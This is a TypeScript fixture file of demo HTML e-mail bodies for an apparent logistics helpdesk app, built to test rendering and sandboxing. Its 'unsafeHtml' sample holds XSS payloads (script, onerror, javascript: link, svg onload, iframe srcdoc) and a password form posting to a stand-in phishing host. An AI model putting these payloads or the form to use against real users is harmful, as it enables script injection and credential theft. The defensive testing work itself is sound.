/** HTML bodies of the demo e-mails and comments: fragments, whole documents, newsletters, hostile HTML. */
import { demoFiles, fileUrl } from "./files";

/**
 * Order matters: the special tickets take entries 0 to 5 by position, and the generated ones pick
 * from the whole list. Inserting or removing a text changes which message those tickets show.
 */
export const plainFragments: readonly string[] = [
  "<p>Hello team,</p><p>My parcel has not moved for <strong>three days</strong>. Can you check?</p><p>Thanks</p>",
  "<p>Hi,</p><p>Please find the details below:</p><ul><li>Order: 44817</li><li>Pickup: Pune hub</li></ul>",
  "<div>The courier marked it <em>delivered</em> but nobody came to the door.</div>",
  "<p>Thank you for the quick response!</p><blockquote>We have escalated your shipment to the hub.</blockquote>",
  "<p>Could you change the delivery address to:<br>12 Lake Road<br>Bengaluru 560001</p>",
  "<p>I was charged twice for the same invoice. Please refund one of the payments.</p>",
  "Plain text reply without any markup, sent from a phone.",
  "<p>Dear customer,</p><p>We have raised a trace with the carrier. Expect an update within <b>24 hours</b>.</p><p>Regards,<br>Tirva Support</p>",
];

/**
 * Texts for internal comments. The special tickets walk through them by index modulo the length,
 * so the list may grow or shrink but must not become empty.
 */
export const commentFragments: readonly string[] = [
  "<p>Checked with the warehouse: <strong>parcel located</strong> in bay 14.</p>",
  "<p>Customer called again, sounds upset. Please prioritise.</p>",
  "<p>Refund approved by finance, ref <code>RF-2291</code>.</p>",
  "<p>Waiting for the carrier's reply before we answer the customer.</p>",
  "<ol><li>Verified identity</li><li>Updated address</li><li>Re-booked delivery</li></ol>",
];

/** A whole HTML document with its own head and styles. */
export function fullDocument(title: string): string {
  // The title is inserted as it is, once in the head and once as the heading, so callers must pass
  // text that is already valid HTML. The doctype follows the backtick directly, which keeps it the
  // first thing in the document.
  return `<!DOCTYPE html>
<html lang="en">
<head>
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>${title}</title>
<style>
  body { font-family: Georgia, serif; background: #f4f1ea; color: #3b2f2f; margin: 0; padding: 16px; }
  .card { background: #ffffff; border-radius: 12px; padding: 20px; box-shadow: 0 2px 6px rgba(0,0,0,.15); }
  h1 { font-size: 22px; color: #8b1e3f; }
  .muted { color: #7a6f6f; font-size: 12px; }
</style>
</head>
<body>
<div class="card">
  <h1>${title}</h1>
  <p>Your shipment <strong>AWB 7781 2290 11</strong> is now out for delivery.</p>
  <p class="muted">This e-mail was sent by the Tirva notification service.</p>
</div>
</body>
</html>`;
}

/** A newsletter with many tables and rows: a large message. */
export function newsletter(baseUrl: string): string {
  // Builds numbered table rows without random numbers, so the message is the same on each call.
  // The weight follows from the index alone: row 1 shows 0 kg, row 2 shows 37 kg, and row 26 wraps
  // round with 25 * 37 = 925 to 25 kg.
  const rows = (count: number, label: string) =>
    Array.from(
      { length: count },
      (_, i) =>
        `<tr><td style="padding:4px 8px;border-bottom:1px solid #eee">${label} ${i + 1}</td>` +
        `<td style="padding:4px 8px;border-bottom:1px solid #eee;text-align:right">${(i * 37) % 900} kg</td></tr>`,
    ).join("\n");
  // The title serves twice, as the coloured heading and as the label of the rows ("North hubs 1",
  // "North hubs 2"). The heading row comes on top of the count.
  const section = (title: string, count: number) => `
<table role="presentation" width="600" cellpadding="0" cellspacing="0" style="margin:0 auto 16px;background:#fff">
  <tr><td colspan="2" style="background:#1e3a8a;color:#fff;padding:10px 8px;font-size:18px">${title}</td></tr>
  ${rows(count, title)}
</table>`;
  // Three sections of 30 give 90 data rows. The media rule finds the tables by their width="600"
  // attribute, so a table added without that attribute would not shrink on a narrow screen. The
  // styles are split over several style elements, which a reader of this message has to collect
  // from all of them.
  return `<!DOCTYPE html>
<html>
<head>
<meta charset="utf-8">
<style>body { margin:0; background:#e5e7eb; font-family: Arial, sans-serif; }</style>
<style>.hero img { display:block; width:600px; max-width:100%; }</style>
<style>@media (max-width: 620px) { table[width="600"] { width: 100% !important; } }</style>
</head>
<body>
<table role="presentation" width="600" cellpadding="0" cellspacing="0" style="margin:0 auto">
  <tr><td class="hero"><img src="${baseUrl}/assets/demo/banner.svg" alt="Tirva Logistics" width="600"></td></tr>
  <tr><td style="padding:16px;background:#fff"><h1 style="margin:0">Monthly network report</h1>
  <p>Volumes by hub for the last month. <a href="https://www.example.com/report">Read online</a>.</p></td></tr>
</table>
${section("North hubs", 30)}
${section("South hubs", 30)}
${section("West hubs", 30)}
<table role="presentation" width="600" cellpadding="0" cellspacing="0" style="margin:0 auto">
  <tr><td style="padding:16px;color:#6b7280;font-size:12px">You receive this because you are a Tirva partner.
  <a href="https://www.example.com/unsubscribe">Unsubscribe</a></td></tr>
</table>
</body>
</html>`;
}

/** Images from this server, inline SVG data, a broken image and an over-wide one. */
export function imagesHtml(baseUrl: string): string {
  // The xmlns attribute is required here: an SVG loaded through an img element is parsed as a
  // document of its own, and without the namespace it would not be drawn.
  const inlineSvg =
    '<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><rect width="120" height="40" rx="8" fill="#16a34a"/>' +
    '<text x="60" y="26" text-anchor="middle" font-family="sans-serif" font-size="16" fill="#fff">Delivered</text></svg>';
  // Base64 keeps the double quotes of the SVG from ending the src attribute and the "#" of its
  // colour from starting a URL fragment.
  const dataUri = `data:image/svg+xml;base64,${Buffer.from(inlineSvg, "utf8").toString("base64")}`;
  // The banner is asked for at its full 1200 pixels, unlike in the newsletter, to go past the edge
  // of a narrow view. The name missing.png is not among the images demoSvg knows, so that lookup
  // gives null.
  return `<p>Here are the photos of the package:</p>
<p><img src="${baseUrl}/assets/demo/chart.svg" alt="Weekly chart" width="480" height="240"></p>
<p><img src="${dataUri}" alt="Delivered badge"></p>
<p><img src="${baseUrl}/assets/demo/banner.svg" alt="Wide banner" width="1200"></p>
<p><img src="${baseUrl}/assets/demo/missing.png" alt="A missing image"></p>
<p>Regards,<br><img src="${baseUrl}/assets/demo/logo.svg" alt="Tirva" width="48" height="48"></p>`;
}

/** Links to web pages, to files of this server, e-mail and phone links. */
export function linksHtml(baseUrl: string): string {
  // Takes the PDF, the spreadsheet and the photo. Their names go into the link text unescaped,
  // which works because none of the three holds a character special to HTML; a later name in the
  // list has an ampersand, so reordering demoFiles matters here.
  const files = demoFiles
    .slice(0, 3)
    .map((f) => `<li><a href="${fileUrl(baseUrl, f)}">${f.name}</a></li>`)
    .join("");
  // The targets cover different schemes: https, plain http, mailto with an encoded subject, and
  // tel. In the long link "&amp;" is the HTML form of "&", so the address that is opened carries
  // two query parameters, "with" and "and".
  return `<p>Useful links:</p>
<ul>
  <li><a href="https://www.example.com/help/tracking">Tracking help</a></li>
  <li><a href="http://www.example.org/terms" target="_blank">Terms (plain http)</a></li>
  <li><a href="mailto:billing@tirva.local?subject=Invoice%202291">Write to billing</a></li>
  <li><a href="tel:+911234567890">Call us</a></li>
  <li><a href="https://www.example.com/a/very/long/path/that/keeps/going/and/going/so/that/it/wraps/on/a/phone/screen?with=query&amp;and=more">A very long link</a></li>
</ul>
<p>Files:</p><ul>${files}</ul>`;
}

/**
 * HTML that tries to run script and to leave its frame. Each attempt marks the top document
 * (data-xss on its body) or posts a message, so a test can tell that none of it ran.
 */
export const unsafeHtml = `<p>Please verify your account below.</p>
<script>try { top.document.body.setAttribute("data-xss", "script"); } catch (e) {} parent.postMessage("xss:script", "*");</script>
<img src="x-missing-image" onerror="try { top.document.body.setAttribute('data-xss', 'onerror'); } catch (e) {} parent.postMessage('xss:onerror', '*');">
<p><a href="javascript:try{top.document.body.setAttribute('data-xss','link')}catch(e){};parent.postMessage('xss:link','*')">Click to confirm</a></p>
<form action="https://phish.example.com/steal" method="post">
  <label>Password <input type="password" name="password"></label>
  <button type="submit">Log in</button>
</form>
<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="parent.postMessage('xss:svg', '*')"><rect width="10" height="10"/></svg>
<iframe srcdoc="<script>parent.parent.postMessage('xss:iframe','*')</script>" width="10" height="10"></iframe>
<div onclick="parent.postMessage('xss:click', '*')" style="padding:8px;border:1px dashed #c00">Tap here to win</div>`;

/** A newsletter-like e-mail of about `bytes` characters: a table of many rows of text. */
export function largeEmailHtml(bytes: number): string {
  const parts = ['<table style="width:100%;border-collapse:collapse">'];
  let length = parts[0]!.length;
  for (let row = 1; length < bytes; row++) {
    const part =
      `<tr><td style="padding:4px 8px;border-bottom:1px solid #eee">Shipment ${row} left the hub ` +
      `and is on its way</td><td style="text-align:right">${(row * 37) % 900} kg</td></tr>`;
    parts.push(part);
    length += part.length;
  }
  parts.push("</table>");
  return parts.join("");
}
